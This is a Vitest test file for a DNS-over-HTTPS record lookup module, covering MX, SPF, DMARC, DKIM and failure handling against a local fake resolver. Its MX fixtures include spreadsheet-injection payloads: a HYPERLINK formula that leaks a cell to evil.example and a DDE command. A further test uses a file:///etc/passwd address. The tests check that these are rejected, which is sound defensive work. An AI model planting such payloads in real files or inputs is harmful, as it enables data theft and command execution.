import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { type DohServer, startDohServer } from "../../../local-services/doh/server";
import { normalizeZone } from "../../../local-services/doh/zone";
import {
  DKIM_SELECTORS,
  dohEndpointFromEnv,
  lookupDomain,
  MAX_DOH_ANSWER_BYTES,
  reverseName,
} from "./dns-resolver";

const zone = normalizeZone({
  "full.test": {
    MX: [
      { data: "10 mx2.full.test.", TTL: 1800 },
      "5 mx1.full.test.",
      "10 mx3.full.test.",
      "bogus mx0.full.test.",
    ],
    TXT: ['"google-site-verification=abc"', '"V=SPF1 include:_spf.example ~all"', '"v=spf1 second"'],
    A: ["192.0.2.1", "192.0.2.2"],
    NS: ["ns1.full.test.", "ns2.full.test."],
  },
  "_dmarc.full.test": { TXT: ['"v=DMARC1; p=reject"'] },
  "selector2._domainkey.full.test": { TXT: ['"v=DKIM1; k=rsa; p=AAA"'] },
  "selector1._domainkey.full.test": { TXT: ['"not a key"'] },
  "mx1.full.test": { A: ["192.0.2.25", "192.0.2.26"] },
  "ptr.test": { MX: ["20 mx9.full.test.", "5 mx1.full.test."] },
  "25.2.0.192.in-addr.arpa": { PTR: ["mail.full.test.", "other.full.test"] },
  "split.test": { TXT: ['"v=spf1 include:a" "include:b ~all"'], MX: ["10 mx.split.test."] },
  "mx.split.test": { CNAME: ["real.split.test."] },
  "real.split.test": { A: ["192.0.2.9"] },
  "nullmx.test": { MX: ["0 ."] },
  "oddmx.test": {
    MX: [
      '10 =HYPERLINK("http://evil.example/?x="&A1).',
      "20 +cmd|'/c calc'!A0",
      "30 mx_1.odd-host.test.",
      "40 bad..dots.test",
      "50 @SUM(1+1)",
      "60 -x.test",
      `70 ${"a".repeat(64)}.test`,
      "80 mail\\032server.test.",
      "90 MX2.Odd.Test",
    ],
  },
  "alias.test": { CNAME: ["target.host.example."] },
  "target.host.example": { A: ["192.0.2.80"] },
  "servfail.test": { status: 2 },
  "refused.test": { status: 5 },
  "down.test": { httpStatus: 503 },
  "_dmarc.dmarcdown.test": { httpStatus: 502 },
  "dmarcdown.test": { MX: ["10 mx.dmarcdown.test."] },
  "dkimdown.test": { MX: ["10 mx.dkimdown.test."] },
  "google._domainkey.dkimdown.test": { status: 2 },
  "s1._domainkey.dkimdown.test": { TXT: ['"v=dkim1; p=BBB"'] },
});

let doh: DohServer;
beforeAll(async () => {
  doh = await startDohServer({ zone });
});
afterAll(async () => {
  await doh.close();
});

const lookup = (domain: string) => lookupDomain(domain, { endpoint: doh.url });

describe("lookupDomain over DNS-over-HTTPS", () => {
  it("assembles every record of a domain", async () => {
    const records = await lookup("full.test");
    expect(records).toEqual({
      mx: [
        { exchange: "mx0.full.test", priority: 0 },
        { exchange: "mx1.full.test", priority: 5 },
        { exchange: "mx2.full.test", priority: 10 },
        { exchange: "mx3.full.test", priority: 10 },
      ],
      spf: "V=SPF1 include:_spf.example ~all",
      dmarc: "v=DMARC1; p=reject",
      dkim: [{ selector: "selector2", value: "v=DKIM1; k=rsa; p=AAA" }],
      reverseDns: [],
      a: ["192.0.2.1", "192.0.2.2"],
      ns: ["ns1.full.test", "ns2.full.test"],
      ttl: 1800,
    });
  });

  it("takes reverse names from the lowest-priority MX host's first address", async () => {
    // full.test's first host is mx0 (an unparsable priority counts as 0), which has no address.
    expect((await lookup("full.test")).reverseDns).toEqual([]);
    expect((await lookup("ptr.test")).reverseDns).toEqual(["mail.full.test", "other.full.test"]);
  });

  it("sends the questions the way the JSON interface expects", async () => {
    const before = doh.queries.length;
    await lookup("full.test");
    const asked = doh.queries.slice(before);
    // 5 main + 11 selectors + A of the first MX host (no PTR: that host has no address).
    expect(asked).toHaveLength(5 + DKIM_SELECTORS.length + 1);
    expect(asked.every((q) => q.accept === "application/dns-json")).toBe(true);
    expect(asked.slice(0, 5).map((q) => `${q.type} ${q.name}`)).toEqual([
      "MX full.test",
      "TXT full.test",
      "TXT _dmarc.full.test",
      "A full.test",
      "NS full.test",
    ]);
  });

  it.each([
    [
      "a record of two quoted strings keeps its inner quotes",
      "split.test",
      { spf: 'v=spf1 include:a" "include:b ~all' },
    ],
    ["a null MX is dropped", "nullmx.test", { mx: [], reverseDns: [] }],
    [
      "MX exchanges that are not host names are dropped",
      "oddmx.test",
      {
        mx: [
          { exchange: "mx_1.odd-host.test", priority: 30 },
          { exchange: "MX2.Odd.Test", priority: 90 },
        ],
      },
    ],
    [
      "an alias ahead of the address answers is kept with its dot",
      "alias.test",
      { a: ["target.host.example.", "192.0.2.80"] },
    ],
    ["an alias as the first MX host's address gives no reverse names", "split.test", { reverseDns: [] }],
    [
      "a name that does not exist has empty records and no error",
      "missing.test",
      { mx: [], spf: null, a: [] },
    ],
    [
      "a failed DKIM question only drops that selector",
      "dkimdown.test",
      { dkim: [{ selector: "s1", value: "v=dkim1; p=BBB" }] },
    ],
  ])("%s", async (_label, domain, expected) => {
    const records = await lookup(domain);
    expect(records).toMatchObject(expected);
    expect(records.error).toBeUndefined();
  });

  it.each([
    ["SERVFAIL", "servfail.test", /SERVFAIL/],
    ["REFUSED", "refused.test", /REFUSED/],
    ["an HTTP failure status", "down.test", /HTTP 503/],
    ["an HTTP failure of the DMARC question alone", "dmarcdown.test", /_dmarc\.dmarcdown\.test.*HTTP 502/],
  ])("a main question answered with %s fails the lookup", async (_label, domain, message) => {
    const records = await lookup(domain);
    expect(records.error).toMatch(message);
    expect(records).toMatchObject({
      mx: [],
      spf: null,
      dmarc: null,
      dkim: [],
      reverseDns: [],
      a: [],
      ns: [],
    });
    expect(records.ttl).toBeUndefined();
  });

  it("an unreachable resolver fails the lookup with the network error", async () => {
    const closed = await startDohServer({ zone });
    await closed.close();
    const records = await lookupDomain("full.test", { endpoint: closed.url });
    expect(records.error).toMatch(/DNS MX lookup of full\.test failed: .*ECONNREFUSED/);
    expect(records.mx).toEqual([]);
  });

  it("a body that is not JSON fails the lookup", async () => {
    const fakeFetch = (async () =>
      new Response("<html>captive portal</html>", { status: 200 })) as typeof fetch;
    const records = await lookupDomain("full.test", { endpoint: doh.url, fetch: fakeFetch });
    expect(records.error).toMatch(/not JSON/);
  });

  it("a resolver streaming an endless answer fails the lookup once the answer passes the limit", async () => {
    const sent: number[] = [];
    const chunk = Buffer.alloc(64 * 1024, 0x20);
    const hostile = createServer((_req, res) => {
      res.writeHead(200, { "content-type": "application/dns-json" });
      let bytes = 0;
      res.once("close", () => sent.push(bytes));
      const pump = () => {
        while (!res.destroyed && bytes < 64 * MAX_DOH_ANSWER_BYTES) {
          bytes += chunk.length;
          if (!res.write(chunk)) return void res.once("drain", pump);
        }
        res.end();
      };
      pump();
    });
    await new Promise<void>((resolve) => hostile.listen(0, "127.0.0.1", resolve));
    try {
      const { port } = hostile.address() as AddressInfo;
      const records = await lookupDomain("full.test", { endpoint: `http://127.0.0.1:${port}/dns-query` });
      expect(records.error).toMatch(
        /DNS MX lookup of full\.test failed: the resolver's answer is over 1 MiB/,
      );
      await expect.poll(() => sent.length).toBe(5);
      for (const bytes of sent) expect(bytes).toBeLessThan(16 * MAX_DOH_ANSWER_BYTES);
    } finally {
      hostile.closeAllConnections();
      await new Promise((resolve) => hostile.close(resolve));
    }
  });

  it("a resolver that never answers fails the lookup after the question time-out", async () => {
    const slow = await startDohServer({ zone, delayMs: 2000 });
    try {
      const started = Date.now();
      const records = await lookupDomain("full.test", { endpoint: slow.url, timeoutMs: 150 });
      expect(records.error).toMatch(/failed/);
      expect(Date.now() - started).toBeLessThan(1500);
    } finally {
      await slow.close();
    }
  });
});

describe("the server's own resolver connections", () => {
  it("a domain looked up again reuses the kept-alive connections of the first lookup", async () => {
    const own = await startDohServer({ zone });
    try {
      await lookupDomain("full.test", { endpoint: own.url });
      const opened = own.connections();
      expect(opened).toBeGreaterThan(0);
      await lookupDomain("full.test", { endpoint: own.url });
      await lookupDomain("ptr.test", { endpoint: own.url });
      expect(own.connections()).toBe(opened);
    } finally {
      await own.close();
    }
  });

  it("gives the same records and the same failure texts as asking through fetch", async () => {
    const slow = await startDohServer({ zone, delayMs: 2000 });
    const closed = await startDohServer({ zone });
    await closed.close();
    const cases: Array<[string, string, number | undefined]> = [
      [doh.url, "full.test", undefined],
      [doh.url, "ptr.test", undefined],
      [doh.url, "down.test", undefined],
      [doh.url, "servfail.test", undefined],
      [closed.url, "full.test", undefined],
      [slow.url, "full.test", 150],
    ];
    try {
      for (const [endpoint, domain, timeoutMs] of cases) {
        const own = await lookupDomain(domain, { endpoint, timeoutMs });
        const viaFetch = await lookupDomain(domain, { endpoint, timeoutMs, fetch });
        expect(own, `${domain} at ${endpoint}`).toEqual(viaFetch);
      }
    } finally {
      await slow.close();
    }
  });
});

describe("resolver settings and helpers", () => {
  it.each([
    [{}, "https://cloudflare-dns.com/dns-query"],
    [{ VRDP_DOH_URL: "  " }, "https://cloudflare-dns.com/dns-query"],
    [{ VRDP_DOH_URL: "http://127.0.0.1:8053/dns-query?x=1" }, "http://127.0.0.1:8053/dns-query"],
  ])("VRDP_DOH_URL %j gives %s", (env, expected) => {
    expect(dohEndpointFromEnv(env)).toBe(expected);
  });

  it("refuses a resolver address that is not http(s)", () => {
    expect(() => dohEndpointFromEnv({ VRDP_DOH_URL: "file:///etc/passwd" })).toThrow(/http or https/);
    expect(() => dohEndpointFromEnv({ VRDP_DOH_URL: "not a url" })).toThrow(/not a valid address/);
  });

  it("builds the IPv4 reverse-lookup name", () => {
    expect(reverseName("192.0.2.25")).toBe("25.2.0.192.in-addr.arpa");
  });
});
